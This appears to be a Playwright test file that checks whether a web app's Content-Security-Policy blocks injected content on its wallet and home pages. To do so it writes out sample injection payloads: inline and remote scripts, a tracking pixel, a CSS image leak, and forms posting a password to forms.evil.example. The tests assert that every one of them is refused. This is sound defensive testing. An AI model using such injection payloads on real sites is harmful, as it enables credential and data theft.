import { expect, test } from "./support/fixtures";
import { closeSurveyDialog, signInToHome } from "./support/home";
import { signInTo } from "./support/sign_in";

test.beforeEach(async ({ page }) => {
  await page.addInitScript(() => window.localStorage.setItem("kivano.ff_visitedOnboarding", "true"));
});

test("the built page carries its content policy, and a script slipped into the page does not run", async ({ page, policyViolations }) => {
  await signInTo(page, "/wallet");
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("object-src 'none'");
  expect(policy).toContain("base-uri 'none'");

  // What an injected text would try: an inline script and a script from elsewhere.
  const ran = await page.evaluate(async () => {
    const marks = window as unknown as { __injected?: boolean };
    const inline = document.createElement("script");
    inline.textContent = "window.__injected = true;";
    document.body.appendChild(inline);
    const remote = document.createElement("script");
    remote.src = "https://scripts.evil.example/x.js";
    const settled = new Promise((resolve) => {
      remote.onerror = resolve;
      remote.onload = resolve;
    });
    document.body.appendChild(remote);
    await settled;
    return marks.__injected === true;
  });
  expect(ran).toBe(false);
  await expect.poll(() => policyViolations.list.length).toBe(2);
  expect(policyViolations.list.every((violation) => violation.startsWith("script-src"))).toBe(true);
  // Provoked here; any other refusal would still fail the flow.
  policyViolations.list.length = 0;
  await expect(page.getByTestId("wallet-page").getByText("Total Savings")).toBeVisible();
});

test("content slipped into the page reaches no other host, and home still draws its CMS pictures and a brand's film", async ({ page, policyViolations }) => {
  await signInToHome(page);
  await closeSurveyDialog(page);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
  expect(policy).toContain("default-src 'self'");
  expect(policy).toContain("form-action 'none'");
  // What leaves the page for the other host; a request the policy refused never gets here.
  const elsewhere: string[] = [];
  await page.context().route(/^https:\/\/[a-z]+\.evil\.example\//, (route) => {
    elsewhere.push(route.request().url());
    return route.abort();
  });

  // What an injected text would try: a tracking picture, a style sheet, a picture
  // in a style, a film, a form that posts what was typed into a new window,
  // and a refresh to another host.
  await page.evaluate(() => {
    const holder = document.createElement("div");
    holder.innerHTML = `
      <img alt="" src="https://pictures.evil.example/pixel.png?leak=member-10001">
      <link rel="stylesheet" href="https://styles.evil.example/sheet.css">
      <div style="width: 10px; height: 10px; background-image: url('https://css.evil.example/leak.png')"></div>
      <video muted autoplay src="https://films.evil.example/film.mp4"></video>
      <form method="post" target="_blank" action="https://forms.evil.example/steal"><input name="password" value="Demo-pass-1"></form>`;
    document.body.appendChild(holder);
    holder.querySelectorAll("form").forEach((form) => form.submit());
    const refresh = document.createElement("meta");
    refresh.httpEquiv = "refresh";
    refresh.content = "0;url=https://refresh.evil.example/";
    document.head.appendChild(refresh);
  });
  const refused = () => policyViolations.list.map((violation) => violation.replace(/^(\S+) https:\/\/([^/]+).*$/, "$1 $2")).sort();
  await expect
    .poll(refused)
    .toEqual(["form-action forms.evil.example", "img-src css.evil.example", "img-src pictures.evil.example", "media-src films.evil.example", "style-src-elem styles.evil.example"]);
  // Past the refresh's moment: the page has stayed in the app.
  await page.waitForTimeout(1_000);
  await expect(page).toHaveURL(/\/home$/);
  await expect(page.getByTestId("home-page")).toBeVisible();
  expect(elsewhere).toEqual([]);
  // Provoked here; any other refusal would still fail the flow.
  policyViolations.list.length = 0;
  await page.evaluate(() => document.querySelectorAll('meta[http-equiv="refresh"], body > div:last-child').forEach((element) => element.remove()));

  // The brand logos come from the CMS's file host, and every picture on home has drawn.
  const brands = page.getByRole("region", { name: "OUR BRANDS" });
  await expect(brands.locator("img").first()).toHaveAttribute("src", /^http:\/\/127\.0\.0\.1:\d+\/cms-assets\//);
  await expect
    .poll(() => page.getByTestId("home-page").locator("img[src]").evaluateAll((images) => (images as HTMLImageElement[]).filter((image) => !image.complete || image.naturalWidth === 0).length))
    .toBe(0);
  // A brand's film plays.
  await brands.getByRole("button", { name: /^Corvella \d+ points/ }).click();
  const film = page.getByRole("dialog", { name: "Brands" }).locator("video");
  await expect.poll(() => film.evaluate((video: HTMLVideoElement) => video.readyState)).toBeGreaterThanOrEqual(2);

  // Last, as the runner then waits for good on the navigation it saw start: a
  // form posted in the page itself, which the page stops before it leaves.
  await page.evaluate(() => {
    const form = document.createElement("form");
    form.method = "post";
    form.action = "https://forms.evil.example/steal";
    form.innerHTML = '<input name="password" value="Demo-pass-1">';
    document.body.appendChild(form);
    form.submit();
  });
  await page.waitForTimeout(1_000);
  expect(await page.evaluate(() => [window.location.pathname, document.querySelector('[data-testid="home-page"]') !== null])).toEqual(["/home", true]);
  expect(elsewhere).toEqual([]);
});
